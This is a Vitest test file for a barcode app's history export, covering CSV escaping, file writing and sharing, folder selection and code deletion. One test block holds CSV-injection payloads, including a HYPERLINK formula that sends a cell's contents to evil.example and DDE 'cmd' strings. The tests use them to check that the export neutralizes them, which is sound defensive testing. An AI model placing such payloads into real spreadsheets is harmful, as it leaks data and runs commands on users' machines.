import { describe, expect, it } from 'vitest';
import { emptyBarcode, type BarcodeModel } from '../../src/domain/barcode-model';
import { neutralizeCsvCell, shareCsvRows } from '../../src/domain/csv-rows';
import type { FolderModel } from '../../src/domain/folder-model';
import { de } from '../../src/l10n/de';
import { en } from '../../src/l10n/en';
import { fr } from '../../src/l10n/fr';
import { csvText } from '../../src/services/csv-file';
import { HistoryExport, type ExportDocuments, type ExportShareSheet } from '../../src/services/history-export';
import { BarcodeListDatabaseRespository } from '../../src/storage/barcode-list-database-respository';
import { openTestDatabase } from '../storage/test-database';

/** The documents directory in memory. */
class Documents implements ExportDocuments {
  /**
   * Keyed by full path with its leading slash, so a second write to the same path replaces the
   * first.
   */
  readonly files = new Map<string, Uint8Array>();
  readonly deleted: string[] = [];
  failWrites = false;
  writeFile(path: string, data: Blob | Uint8Array): Promise<void> {
    if (this.failWrites) return Promise.reject(new Error('quota exceeded'));
    // The cast converts nothing: the object is kept as passed. The tests decode it as bytes, so
    // they rely on the exporter passing a Uint8Array and not a Blob.
    this.files.set(path, data as Uint8Array);
    return Promise.resolve();
  }
  deleteFile(path: string): Promise<boolean> {
    // Recorded before the outcome is known, so the list also holds attempts on absent files. An
    // absent file rejects, which is what the test of the missing logo depends on.
    this.deleted.push(path);
    return this.files.delete(path) ? Promise.resolve(true) : Promise.reject(new Error('no such file'));
  }
}

/** A share sheet whose receiving app records what it got. */
class ShareSheet implements ExportShareSheet {
  readonly shared: { name: string; type: string; bytes: Uint8Array; text: string | undefined }[] = [];
  shareFile(file: { name: string; type: string; data: Blob | Uint8Array }, text?: string): Promise<unknown> {
    this.shared.push({ name: file.name, type: file.type, bytes: file.data as Uint8Array, text });
    return Promise.resolve('shared');
  }
}

/**
 * Shared by all tests of the file. Each code made gets a scan time one second after the previous
 * one, which gives the newest-first test its order; after 59 the seconds wrap to 00 within the
 * same minute, and that order would break.
 */
let second = 0;
function makeCode(overrides: Partial<BarcodeModel> = {}): BarcodeModel {
  second += 1;
  // The overrides are spread last and so win over the defaults. The default createType 6 is the
  // one the CSV tests expect to be named "Text".
  return { ...emptyBarcode(), parentId: 0, scannedNumber: 'plain', createType: 6, scanDate: `2024-01-05 14:03:${String(second % 60).padStart(2, '0')}.000`, ...overrides };
}

async function setUp(): Promise<{ exporter: HistoryExport; documents: Documents; share: ShareSheet; repo: BarcodeListDatabaseRespository }> {
  const db = await openTestDatabase();
  const repo = new BarcodeListDatabaseRespository(db.provider);
  const documents = new Documents();
  const share = new ShareSheet();
  return { exporter: new HistoryExport({ repository: repo, documents, shareSheet: share }), documents, share, repo };
}

const german = { language: 'de', texts: de };

describe('the CSV text', () => {
  it.each([
    ['a plain text, bare', 'plain', 'plain'],
    ['a comma, quoted', 'a,b', '"a,b"'],
    ['a double quote, quoted and doubled', 'say "hi"', '"say ""hi"""'],
    ['a line break, quoted with the break kept', 'line\nbreak', '"line\nbreak"'],
    ['a carriage return alone, quoted', 'cr\ronly', '"cr\ronly"'],
    ['spaces and non-ASCII, bare', ' é ü ', ' é ü '],
  ])('writes %s', (_case, text, field) => {
    // A date that cannot be read leaves the last two fields empty, so each expected row ends in
    // ",," and only the text field differs between cases.
    const rows = shareCsvRows([makeCode({ scannedNumber: text, scanDate: 'not a date' })], en);
    expect(csvText(rows)).toBe(`Name,Text,Date,Time\r\nText,${field},,`);
  });

  it.each([
    ['=HYPERLINK("http://evil.example/?x="&A1,"Click")', `"'=HYPERLINK(""http://evil.example/?x=""&A1,""Click"")"`],
    ["+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
    ['@SUM(1+1)', "'@SUM(1+1)"],
    ["-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"],
    ['\tstarts with a tab', "'\tstarts with a tab"],
    ['\r=1+1', `"'\r=1+1"`],
    ['-A1', "'-A1"],
    ['+-1', "'+-1"],
    ['--note', "'--note"],
  ])('writes %j, which a spreadsheet would run, after an apostrophe', (text, field) => {
    expect(csvText(shareCsvRows([makeCode({ scannedNumber: text, scanDate: 'not a date' })], en))).toBe(`Name,Text,Date,Time\r\nText,${field},,`);
  });

  it.each(['+1 555 0100', '-42', '+33 (0)1 23 45 67 89', '+1-555-0100', '-1.5', '-.5', '+1e5', '-', '+', 'a=b', 'mail@example.org', ' =1', '1+1', "'quoted already"])(
    'keeps %j as it is',
    (text) => {
      expect(neutralizeCsvCell(text)).toBe(text);
    },
  );

  it('writes the header alone, without a line break, when there are no codes', () => {
    // Line breaks stand between rows and not after the last one, so a lone header has none.
    expect(csvText(shareCsvRows([], en))).toBe('Name,Text,Date,Time');
    expect(csvText(shareCsvRows([], fr))).toBe('Nom,Texte,Date,Heure');
  });

  it('formats the day and the time of the scan in the given language, four fields for a date that is not one', () => {
    // The second date has month 13 and hour 99. It must still give a row of four fields, with the
    // day and the time both empty, so that the columns stay aligned.
    const rows = shareCsvRows([makeCode({ scanDate: '2024-01-05 14:03:07.000' }), makeCode({ scanDate: '2024-13-40 99:00' })], de, 'de');
    expect(rows[1]).toEqual(['Text', 'plain', '5. Jan. 2024', '14:03:07']);
    expect(rows[2]).toEqual(['Text', 'plain', '', '']);
  });

  it('names each content type, leaving book (it has no name) and an unknown index empty', () => {
    const rows = shareCsvRows([makeCode({ createType: 4 }), makeCode({ createType: 0 }), makeCode({ createType: 8 }), makeCode({ createType: 40 })], en);
    // The slice drops the header row, leaving one name per code in the order given.
    expect(rows.slice(1).map((r) => r[0])).toEqual(['Wireless network', 'Contact vCard', '', '']);
  });

  it('does not change the codes it reads', () => {
    const codes = [makeCode()];
    // A deep copy is needed here: comparing the codes with the same objects would pass even after
    // a change.
    const copy = structuredClone(codes);
    shareCsvRows(codes, en);
    expect(codes).toEqual(copy);
  });
});

describe('generateShareCsv', () => {
  it('writes "Export.csv" in UTF-8 without a byte-order mark, CRLF between rows, and shares that file with its name as text', async () => {
    const { exporter, documents, share } = await setUp();
    const codes = [makeCode({ scannedNumber: 'a,b', scanDate: '2024-01-05 14:03:07.000' }), makeCode({ scannedNumber: 'ü', createType: 3 })];
    await exporter.generateShareCsv(codes, { language: 'en', texts: en });
    const bytes = documents.files.get('/Export.csv');
    expect(bytes).toBeDefined();
    // With ignoreBOM set, the decoder keeps a byte-order mark in the text instead of dropping it,
    // so an unwanted mark would make the header comparison fail.
    const text = new TextDecoder('utf-8', { ignoreBOM: true }).decode(bytes);
    // A line break after the last row would add an empty string to rest, so the empty check also
    // proves that the file does not end in CRLF.
    const [header, first, second, ...rest] = text.split('\r\n');
    expect(rest).toEqual([]);
    expect(header).toBe('Name,Text,Date,Time');
    // The date is quoted because "Jan 5, 2024" contains a comma. The \s before PM accepts either a
    // plain or a narrow no-break space, since locale data differs between runtimes.
    expect(first).toMatch(/^Text,"a,b","Jan 5, 2024",2:03:07\sPM$/u);
    expect(second).toMatch(/^Url,ü,"Jan 5, 2024",/);
    // Looks at the raw bytes: a UTF-8 byte-order mark would take the first three places and push
    // "Name" back.
    expect([...(bytes ?? []).slice(0, 4)]).toEqual([...new TextEncoder().encode('Name')]);
    expect(share.shared).toEqual([{ name: 'Export.csv', type: 'text/csv', bytes, text: 'Export.csv' }]);
  });

  it('writes a long export slice by slice into the same bytes as one pass, with its progress rising to 1', async () => {
    const { exporter, documents } = await setUp();
    // 4,500 codes: three slices, the last a short one; texts that need quoting and neutralizing among them
    const codes = Array.from({ length: 4_500 }, (_, i) =>
      makeCode({ scannedNumber: i % 3 === 0 ? `=HYPERLINK("x${i}")` : `line ${i}\nnext`, scanDate: `2024-01-05 14:03:${String(i % 60).padStart(2, '0')}.000` }),
    );
    const progress: number[] = [];
    await exporter.generateShareCsv(codes, { language: 'en', texts: en }, (done) => progress.push(done));
    expect(new TextDecoder().decode(documents.files.get('/Export.csv'))).toBe(csvText(shareCsvRows(codes, en, 'en')));
    expect(progress.length).toBeGreaterThan(1);
    expect(progress).toEqual([...progress].sort((a, b) => a - b));
    expect(progress.at(-1)).toBe(1);
  });

  it('names the file in the user\'s language and replaces an earlier export', async () => {
    const { exporter, documents } = await setUp();
    await exporter.generateShareCsv([makeCode()], german);
    // Exporting no codes the second time makes the replacement visible: only the header may
    // remain, with nothing left of the earlier row.
    await exporter.generateShareCsv([], german);
    expect([...documents.files.keys()]).toEqual(['/Exportieren.csv']);
    expect(new TextDecoder().decode(documents.files.get('/Exportieren.csv'))).toBe('Name,Text,Datum,Uhrzeit');
  });

  it('fails with the write\'s error and shares nothing when the file cannot be written', async () => {
    const { exporter, documents, share } = await setUp();
    documents.failWrites = true;
    // The write comes before the share, so its rejection has to end the export and reach the
    // caller unchanged.
    await expect(exporter.generateShareCsv([makeCode()], german)).rejects.toThrow('quota exceeded');
    expect(share.shared).toEqual([]);
  });

  it('fails clearly when no documents directory is installed', async () => {
    const { repo } = await setUp();
    await expect(new HistoryExport({ repository: repo }).generateShareCsv([], german)).rejects.toThrow(/not installed/);
  });
});

describe('gathering the codes to export', () => {
  const folder = (id: number): FolderModel => ({ id, parentId: 0, folderSource: 0, sortOrder: 0, folderName: `f${id}` });

  it('gives the scans directly inside each selected folder, newest first, folder after folder; no created codes, no subfolders', async () => {
    const { exporter, repo } = await setUp();
    const add = (parentId: number, scannedNumber: string, barcodeSource = 0): Promise<number> => repo.insert(makeCode({ parentId, scannedNumber, barcodeSource }));
    await add(1, 'one old');
    await add(2, 'two');
    await add(1, 'one new');
    await add(1, 'one created', 2);
    await add(3, 'in a subfolder of 1');
    // Flags and folders pair up by position: the first and third flags choose folders 2 and 1, and
    // folder 3 is skipped. "two" comes before "one new" although it was scanned earlier, because
    // dates are only sorted within a folder. "one created" is left out for its barcodeSource of 2.
    const found = await exporter.getLevelOneBarcodesInFolders([true, false, true], [folder(2), folder(3), folder(1)]);
    expect(found.map((c) => c.scannedNumber)).toEqual(['two', 'one new', 'one old']);
    expect(await exporter.getLevelOneBarcodesInFolders([false, null], [folder(1), folder(2)])).toEqual([]);
  });

  it('selects codes by exactly-true flags, in list order', async () => {
    const { exporter } = await setUp();
    const codes = [makeCode({ scannedNumber: 'a' }), makeCode({ scannedNumber: 'b' }), makeCode({ scannedNumber: 'c' })];
    expect(exporter.getSelectedBarcodes([false, false, false], codes)).toEqual([]);
    // The undefined flag counts as not selected, so "b" drops out while "a" and "c" keep their
    // order.
    expect(exporter.getSelectedBarcodes([true, undefined, true], codes).map((c) => c.scannedNumber)).toEqual(['a', 'c']);
  });
});

describe('deleting a code', () => {
  // imageFromFile decides whether the file at imageLocation belongs to the code and goes with it.
  const style = (imageLocation: string, imageFromFile: boolean): string => JSON.stringify({ imageLocation, imageFromFile });

  it('deletes a picked logo file and the row', async () => {
    const { exporter, repo, documents } = await setUp();
    documents.files.set('/barcodeIcons/7.png', new Uint8Array([1]));
    const id = await repo.insert(makeCode({ barcodeSource: 2, barcodeStyle: style('/barcodeIcons/7.png', true) }));
    await exporter.deleteBarcodeById(id);
    expect(documents.deleted).toEqual(['/barcodeIcons/7.png']);
    expect(documents.files.size).toBe(0);
    // Looking up an absent id does not reject; it gives a model whose id is -1.
    expect((await repo.findBarcodeByBarcodeId(id)).id).toBe(-1);
  });

  // A location alone must not cause a file deletion: the third case has one, but its imageFromFile
  // is false. Style text that cannot be parsed must not stop the row from being deleted either.
  it.each([
    ['empty style text', ''],
    ['no style', null],
    ['a logo that comes with the app', style('logos/mirabex.png', false)],
    ['style text that is not JSON', '{broken'],
  ])('with %s deletes only the row', async (_case, barcodeStyle) => {
    const { exporter, repo, documents } = await setUp();
    const id = await repo.insert(makeCode({ barcodeStyle }));
    await exporter.deleteBarcodeById(id);
    expect(documents.deleted).toEqual([]);
    expect((await repo.findBarcodeByBarcodeId(id)).id).toBe(-1);
  });

  it('deletes the row even when the logo file is already gone', async () => {
    const { exporter, repo } = await setUp();
    // The path was never put into the documents, so deleteFile rejects; that error must not keep
    // the row alive.
    const id = await repo.insert(makeCode({ barcodeStyle: style('/barcodeIcons/gone.png', true) }));
    await exporter.deleteBarcodeById(id);
    expect((await repo.findBarcodeByBarcodeId(id)).id).toBe(-1);
  });

  it('keeps the row when reading the code fails', async () => {
    const { repo, documents, share } = await setUp();
    const id = await repo.insert(makeCode());
    // Inherits everything from the working repository and replaces only the lookup. A deletion
    // that went on regardless would therefore reach the real row, and the last check would notice.
    const broken = Object.assign(Object.create(repo) as BarcodeListDatabaseRespository, { findBarcodeByBarcodeId: () => Promise.reject(new Error('read failed')) });
    await expect(new HistoryExport({ repository: broken, documents, shareSheet: share }).deleteBarcodeById(id)).rejects.toThrow('read failed');
    expect((await repo.findBarcodeByBarcodeId(id)).id).toBe(id);
  });
});
